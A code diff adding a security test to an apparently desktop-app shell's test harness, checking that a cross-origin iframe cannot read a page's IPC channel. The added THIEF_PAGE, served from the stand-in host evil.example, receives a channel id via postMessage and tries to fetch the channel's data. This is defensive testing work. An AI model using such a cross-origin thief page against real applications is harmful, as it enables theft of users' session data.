@@ -77,7 +77,29 @@ if (update.ok && update.value) {
   }
   results.apiMessages = apiMessages;
 }
+
+// A frame of another origin inside this page learns a channel's id and tries
+// to read it: the shell judges the read by the frame's own origin.
+const kept = new shell.core.Channel(() => {});
+JSON.stringify({kept});  // starts this page's reading, which the shell holds
+await new Promise((r) => setTimeout(r, 200));
+const frame = document.createElement('iframe');
+const answered = new Promise((resolve) => window.addEventListener('message', (event) => {
+  if (event.origin === 'https://evil.example') resolve(event.data);
+}));
+frame.src = 'https://evil.example/thief';
+frame.onload = () => frame.contentWindow.postMessage(kept.id, 'https://evil.example');
+document.body.appendChild(frame);
+results.thief = await Promise.race([answered,
+    new Promise((r) => setTimeout(() => r('no answer'), 20000))]);
 await report('updates', results);
+"""
+
+THIEF_PAGE = """
+const result = await new Promise((resolve) => window.addEventListener('message', async (event) => {
+  resolve(await attempt('plugin:__channel__|fetch', {id: event.data}));
+}));
+window.parent.postMessage(result, 'https://app.tavro.example');
 """
 
 
@@ -96,6 +118,7 @@ def main(sandbox):
     service.route("/download/tavro-9.0.0.bin",
                   lambda request: (200, {"Content-Type": "application/octet-stream"}, INSTALLER))
     service.page("/login", page(SERVICE_PAGE))
+    service.page("evil.example/thief", page(THIEF_PAGE))
     service.start()
     sandbox.start_shell()
     results = inbox.get("updates", timeout=120)
@@ -139,6 +162,11 @@ def main(sandbox):
         check(results["apiMessages"][:1] == ["Started"] and
               results["apiMessages"][-1:] == ["Finished"], results["apiMessages"])
         check(any(h.get("X-Canal") == "api" for h in manifest_requests), manifest_requests)
+
+    with cases.case("a frame of another origin cannot read the page's channel"):
+        thief = results["thief"]
+        check(isinstance(thief, dict) and thief.get("ok") is False, thief)
+        check("belongs to another page" in thief["error"], thief)
 
     service.stop()
     cases.finish()
